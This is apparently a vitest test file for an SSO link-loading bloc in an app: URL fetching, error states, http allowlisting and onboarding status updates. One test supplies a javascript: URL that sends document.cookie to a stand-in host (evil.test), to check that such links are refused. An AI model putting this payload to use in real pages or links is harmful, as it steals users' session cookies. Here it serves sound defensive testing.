import { afterAll, afterEach, describe, expect, it } from 'vitest';
import type { Status } from '../../data/documents/onboarding-enums';
import { OnBoardingSteps } from '../../data/documents/onboarding-enums';
import type { OnboardingRepository } from '../../data/store/onboarding-repository';
import { redirectLogOutput } from '../../kernel/logging/logger';
import { MethodChannelFailure } from '../../kernel/result/failures';
import { failure, success } from '../../kernel/result/result';
import type { SsoLinkSource } from './sso-url-bloc';
import { SsoUrlBloc } from './sso-url-bloc';
import { GetSsoUrl, MakeStatusAsCompletedForOrvaneConnect } from './sso-url-event';
import { SsoUrlError, SsoUrlLoaded, SsoUrlLoading } from './sso-url-state';
import { SSORepo } from './sso-repo';

const logLines: string[] = [];
const restoreLog = redirectLogOutput({ output: (_level, lines) => logLines.push(...lines) });
afterEach(() => {
  logLines.length = 0;
});
afterAll(restoreLog);

/** A status store whose updates wait until the test settles them. */
function pendingStore() {
  const updates: Array<{ step: string; status: string; settle: (ok: boolean) => void }> = [];
  const store = {
    updateStatus: (step: OnBoardingSteps, status: Status) =>
      new Promise<void>((resolve, reject) => {
        updates.push({
          step,
          status,
          settle: (ok) => (ok ? resolve() : reject(new Error('503 from the service'))),
        });
      }),
  } as unknown as OnboardingRepository;
  return { store, updates };
}

function linkSource(answer: Awaited<ReturnType<SsoLinkSource['getSSOUrl']>>) {
  const asked: string[] = [];
  const source: SsoLinkSource = {
    getSSOUrl: async (method) => {
      asked.push(method);
      return answer;
    },
  };
  return { source, asked };
}

function states(bloc: SsoUrlBloc) {
  const seen: unknown[] = [];
  bloc.stream.subscribe((state) => seen.push(state));
  return seen;
}

describe('SsoUrlBloc', () => {
  it('asks the host by the method name and loads the trimmed link with its body', async () => {
    const { source, asked } = linkSource(
      success({ url: ' https://shop.test/b2b?code=1 ', postData: 'a=1' }),
    );
    const bloc = new SsoUrlBloc(new SSORepo(pendingStore().store), source);
    const seen = states(bloc);
    bloc.add(new GetSsoUrl({ methodName: 'getPlaceAnOrderOrvaneBusinessURL' }));
    await bloc.settled();
    expect(asked).toEqual(['getPlaceAnOrderOrvaneBusinessURL']);
    expect(seen).toEqual([
      new SsoUrlLoading(),
      new SsoUrlLoaded({ url: 'https://shop.test/b2b?code=1', postData: 'a=1' }),
    ]);
  });

  it('turns a host failure into the error state with its message', async () => {
    const { source } = linkSource(
      failure(new MethodChannelFailure('net::ERR_INTERNET_DISCONNECTED')),
    );
    const bloc = new SsoUrlBloc(new SSORepo(pendingStore().store), source);
    bloc.add(new GetSsoUrl({ methodName: 'getPersonalBrochureURL' }));
    await bloc.settled();
    expect(bloc.state).toEqual(new SsoUrlError('net::ERR_INTERNET_DISCONNECTED'));
  });

  it('refuses a link that is no web address, logging only its scheme', async () => {
    const { source } = linkSource(
      success({ url: 'javascript:fetch("//evil.test?"+document.cookie)' }),
    );
    const bloc = new SsoUrlBloc(new SSORepo(pendingStore().store), source);
    bloc.add(new GetSsoUrl({ methodName: 'getOrvaneConnectSSOURL' }));
    await bloc.settled();
    expect(bloc.state.kind).toBe('error');
    expect(logLines).toHaveLength(1);
    expect(logLines[0]).toContain('getOrvaneConnectSSOURL');
    expect(logLines[0]).not.toContain('evil');
  });

  it('loads an http page only on loopback or on a host the setting allows', async () => {
    const { source } = linkSource(success({ url: 'http://shop.intranet.test/' }));
    const refusing = new SsoUrlBloc(new SSORepo(pendingStore().store), source);
    const allowing = new SsoUrlBloc(
      new SSORepo(pendingStore().store),
      source,
      new Set(['shop.intranet.test']),
    );
    for (const bloc of [refusing, allowing]) {
      bloc.add(new GetSsoUrl({ methodName: 'getOrvaneConnectSSOURL' }));
      await bloc.settled();
    }
    expect([refusing.state.kind, allowing.state.kind]).toEqual(['error', 'loaded']);
  });

  it('marks the development step done once while pending, and again only after a failure', async () => {
    const { store, updates } = pendingStore();
    const bloc = new SsoUrlBloc(
      new SSORepo(store),
      linkSource(success({ url: 'https://a.test' })).source,
    );
    const markDone = () =>
      bloc.add(new MakeStatusAsCompletedForOrvaneConnect(OnBoardingSteps.orvaneDevelops));

    markDone();
    markDone();
    await Promise.resolve();
    await Promise.resolve();
    expect(updates).toHaveLength(1);
    expect(updates[0]).toMatchObject({ step: 'orvaneDevelops', status: 'done' });

    updates[0]!.settle(false);
    await bloc.settled();
    expect(logLines.join('\n')).toContain('503 from the service');
    markDone();
    await Promise.resolve();
    await Promise.resolve();
    expect(updates).toHaveLength(2);

    updates[1]!.settle(true);
    await bloc.settled();
    markDone();
    await bloc.settled();
    expect(updates).toHaveLength(2);
  });
});
